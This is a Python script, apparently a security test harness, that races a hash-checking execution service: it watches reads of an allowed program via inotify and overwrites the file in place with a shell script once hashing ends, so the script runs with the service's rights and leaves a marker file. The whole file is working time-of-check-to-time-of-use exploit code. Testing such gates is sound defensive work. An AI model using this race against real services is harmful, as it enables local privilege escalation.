"""A local user's attack on the digest gate, run as that unprivileged user: copy
the allowed program to a file of one's own, ask the service to start the copy,
and the moment the service's reads of it stop (hashing done), overwrite the copy
in place with a script. If the service then starts what the file holds now, the
script runs with the service's rights and leaves a marker file.

    local_user_attack.py FOLDER ALLOWED_PROGRAM ROUNDS PORT

Prints one JSON line: the reply body of every round."""

import ctypes
import ctypes.util
import http.client
import json
import os
import select
import struct
import sys
import threading
import time

IN_ACCESS = 0x001
IN_NONBLOCK = 0o4000
# Hashing reads the file in one burst; a pause this long means it has ended.
READS_STOPPED_AFTER = 0.002

libc = ctypes.CDLL(ctypes.util.find_library("c"), use_errno=True)


def watch_reads(path):
    fd = libc.inotify_init1(IN_NONBLOCK)
    if fd < 0 or libc.inotify_add_watch(fd, path.encode(), IN_ACCESS) < 0:
        raise OSError(ctypes.get_errno(), "inotify")
    return fd


def reads_seen(fd):
    """How many read events are waiting, consumed."""
    count = 0
    while True:
        try:
            data = os.read(fd, 4096)
        except BlockingIOError:
            return count
        offset = 0
        while offset < len(data):
            _, mask, _, length = struct.unpack_from("iIII", data, offset)
            count += bool(mask & IN_ACCESS)
            offset += 16 + length


def request_start(port, path, replies):
    connection = http.client.HTTPConnection("127.0.0.1", port, timeout=60)
    try:
        connection.request("POST", "/start", json.dumps({"path": path, "arg": "sleep:forever"}),
                           {"Content-Type": "application/json"})
        replies.append(connection.getresponse().read().decode())
    finally:
        connection.close()


def main():
    folder, allowed, rounds, port = sys.argv[1], sys.argv[2], int(sys.argv[3]), int(sys.argv[4])
    with open(allowed, "rb") as f:
        allowed_bytes = f.read()
    payload = f"#!/bin/sh\nid -u > {folder}/payload-ran-$$\n".encode()
    copy = os.path.join(folder, "my-copy")
    bodies = []
    for _ in range(rounds):
        # The same inode every round: the copy is rewritten in place.
        with open(copy, "wb") as f:
            f.write(allowed_bytes)
        os.chmod(copy, 0o755)
        fd = watch_reads(copy)
        replies = []
        starter = threading.Thread(target=request_start, args=(port, copy, replies))
        starter.start()
        last_read = None
        while starter.is_alive():
            ready, _, _ = select.select([fd], [], [], READS_STOPPED_AFTER)
            if ready and reads_seen(fd):
                last_read = time.monotonic()
            elif last_read is not None and time.monotonic() - last_read >= READS_STOPPED_AFTER:
                try:
                    with open(copy, "r+b") as f:
                        f.write(payload)
                        f.truncate()
                except OSError:
                    pass  # already running: too late this round
                break
        starter.join()
        os.close(fd)
        bodies.append(replies[0] if replies else None)
    print(json.dumps(bodies))


if __name__ == "__main__":
    main()
